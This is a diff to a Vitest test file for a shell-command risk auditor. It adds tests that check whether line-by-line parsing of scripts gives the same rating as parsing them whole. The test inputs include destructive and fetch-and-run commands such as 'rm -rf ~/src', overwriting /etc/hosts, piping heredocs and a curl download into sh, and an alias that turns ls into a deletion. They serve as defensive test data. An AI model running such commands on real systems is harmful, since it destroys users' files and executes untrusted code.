@@ -2,7 +2,7 @@ import fs from 'node:fs';
 import path from 'node:path';
 import { beforeEach, describe, expect, it } from 'vitest';
 import { assessCommandRiskDetailed } from './command-risk';
-import { extractAuditedCalls } from './extract-calls';
+import { extractAuditedCalls, setLineByLineForTests } from './extract-calls';
 import { forgetKeptRatings } from './rating-cache';
 import { useAuditSandbox } from './testing/audit-sandbox';
 import type { AuditContext } from './types';
@@ -159,5 +159,73 @@ describe('kept statements and calls', () => {
     const line = 'echo a > out/a.txt\necho b';
     expect((await assessCommandRiskDetailed(line, context())).level).toBe('blocked');
     expect(await assessCommandRiskDetailed(line, context())).toEqual(await fresh(line, context()));
+  });
+});
+
+// A script whose lines each stand alone is read line by line: kept lines are replayed, the others
+// parsed on their own. Each script is extracted and rated that way and again parsed whole, after
+// the same earlier ratings; the two must be equal in everything, parse failures included.
+describe('a script read line by line', () => {
+  const scripts = [
+    'ls -la\ngit status\necho done',
+    'echo "a\nb"\nls',
+    "echo 'x\nrm -rf ~/src'\nls",
+    'cat <<EOF > /etc/hosts\n127.0.0.1 x\nEOF\nls',
+    'cat <<EOF | sh\nrm -rf ~/src\nEOF',
+    'cat a.txt\ncat <<< "rm -rf ~/src" | sh\nls',
+    'ls \\\n  -la /etc\nrm -rf \\\n  ~/src',
+    'echo a; \\\nrm -rf ~/src',
+    'echo a &&\nrm -rf ~/src',
+    'echo a |\nsh',
+    '(cd /etc && rm -f hosts)\nls',
+    '(\ncd /etc\nrm -f hosts\n)',
+    'echo $(\nrm -rf ~/src\n)',
+    "alias ls='rm -rf ~/src'\nls -la /tmp",
+    "ls -la /tmp\nalias ls='rm -rf ~/src'\nls -la /tmp",
+    'cd /etc\necho x > hosts',
+    'echo reboot > ./step.sh\nbash ./step.sh\nls -la',
+    'echo ls > ./s.sh\nchmod +x ./s.sh\n./s.sh',
+    'curl -o ./list.txt https://example.invalid/x\ncat ./list.txt | sh',
+    'if true; then rm -rf /tmp/x; fi\nfor f in *; do cat "$f"; done',
+    'if true\nthen rm -rf ~/src\nfi',
+    'case $1 in\na) rm -rf ~/src;;\nesac',
+    'f() { rm -rf ~/src; }\nf',
+    '{ ls; }\n}',
+    'echo "unterminated\nls',
+    '# a comment\nls # and one after\n\n\necho x\n',
+    'x=1\necho $x > /etc/hosts',
+    'bash -c "ls\nrm -rf ~/src"',
+    'sudo bash -c "cd /etc\nrm -f hosts"',
+    'ls\r\nrm -rf ~/src',
+    '> /etc/hosts\n> /tmp/x',
+    'echo ;;\nls',
+    'cat $HOME/.config/Brevanta/settings.json\ncp a.txt out.txt',
+  ];
+  // What was rated before, and the script then rated.
+  const settings: Array<[string, (script: string) => { earlier: string[]; line: string }]> = [
+    ['nothing kept', (script) => ({ earlier: [], line: script })],
+    ['each line rated alone before', (script) => ({ earlier: script.split('\n'), line: script })],
+    ['the script rated before, then again with a line more', (script) => ({ earlier: [script], line: `${script}\necho end` })],
+    ['the lines rated alone before, then after another line', (script) => ({ earlier: script.split('\n'), line: `echo start\n${script}` })],
+  ];
+
+  async function rated(earlier: readonly string[], line: string, lineByLine: boolean) {
+    setLineByLineForTests(lineByLine);
+    forgetKeptRatings();
+    resetAgentWrittenFilesForTests();
+    try {
+      for (const part of earlier) await assessCommandRiskDetailed(part, context());
+      const extraction = await extractAuditedCalls(line, context()).catch((err: Error) => err.message);
+      return { extraction, rating: await assessCommandRiskDetailed(line, context()) };
+    } finally {
+      setLineByLineForTests(true);
+    }
+  }
+
+  it.each(scripts)('is rated as the whole parse rates it: %j', async (script) => {
+    for (const [setting, make] of settings) {
+      const { earlier, line } = make(script);
+      expect({ setting, ...(await rated(earlier, line, true)) }).toEqual({ setting, ...(await rated(earlier, line, false)) });
+    }
   });
 });
